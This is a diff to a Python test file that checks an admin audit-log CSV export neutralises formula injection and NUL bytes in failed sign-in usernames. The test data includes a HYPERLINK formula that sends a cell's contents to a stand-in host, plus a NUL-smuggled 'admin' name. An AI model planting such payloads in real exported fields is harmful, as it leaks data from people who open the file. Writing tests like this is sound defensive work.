@@ -3,6 +3,7 @@ the access middleware in front. Statuses, bodies with their key order, raw Set-C
 CSV bytes, the backup's members, restore and cross-site refusals."""
 
 import base64
+import csv
 import hashlib
 import io
 import re
@@ -462,6 +463,34 @@ def test_audit_csv_bytes(admin):
     assert r.content == csv_twin(entries).encode("utf-8")
     assert b'"None"' in r.content and b'"say ""hi""\nbye"' in r.content and b',"",' in r.content
     assert not r.content.endswith(b"\n")
+
+
+# (user name tried at sign-in, its cell in the CSV export): a spreadsheet reads none as a formula,
+# and no NUL reaches the file (U+FFFD stands for it, so "ad\0min" cannot pass for "admin").
+SIGN_IN_NAMES = [
+    ('=HYPERLINK("http://evil.example/?"&A1,"click")', '\'=HYPERLINK("http://evil.example/?"&A1,"click")'),
+    ("+1+1", "'+1+1"),
+    ("-2+3", "'-2+3"),
+    ("@SUM(A1:A9)", "'@SUM(A1:A9)"),
+    ("\t=1+1", "'\t=1+1"),
+    ("\r=1+1", "'\r=1+1"),
+    ("ad\0min", "ad\ufffdmin"),
+    ("\0=1+1", "\ufffd=1+1"),
+    ("plain=name", "plain=name"),
+]
+
+
+def test_audit_csv_cells_are_text_and_json_keeps_the_values(admin, waits):
+    for name, _ in SIGN_IN_NAMES:
+        r = admin.call("POST", "/admin/login", key=False, json={"username": name, "password": "wrong"})
+        assert r.status_code == 401
+    r = admin.call("GET", "/admin/audit?format=csv")
+    assert b"\0" not in r.content
+    rows = list(csv.reader(io.StringIO(r.text, newline="")))
+    assert [row[3] for row in rows[1:] if row[6] == "sign-in failed"] == [cell for _, cell in reversed(SIGN_IN_NAMES)]
+    entries = admin.call("GET", "/admin/audit").json()["audit"]
+    assert [e["username"] for e in entries if e["detail"] == "sign-in failed"] == [
+        name for name, _ in reversed(SIGN_IN_NAMES)]
 
 
 def test_audit_json_pages_and_filters(admin):
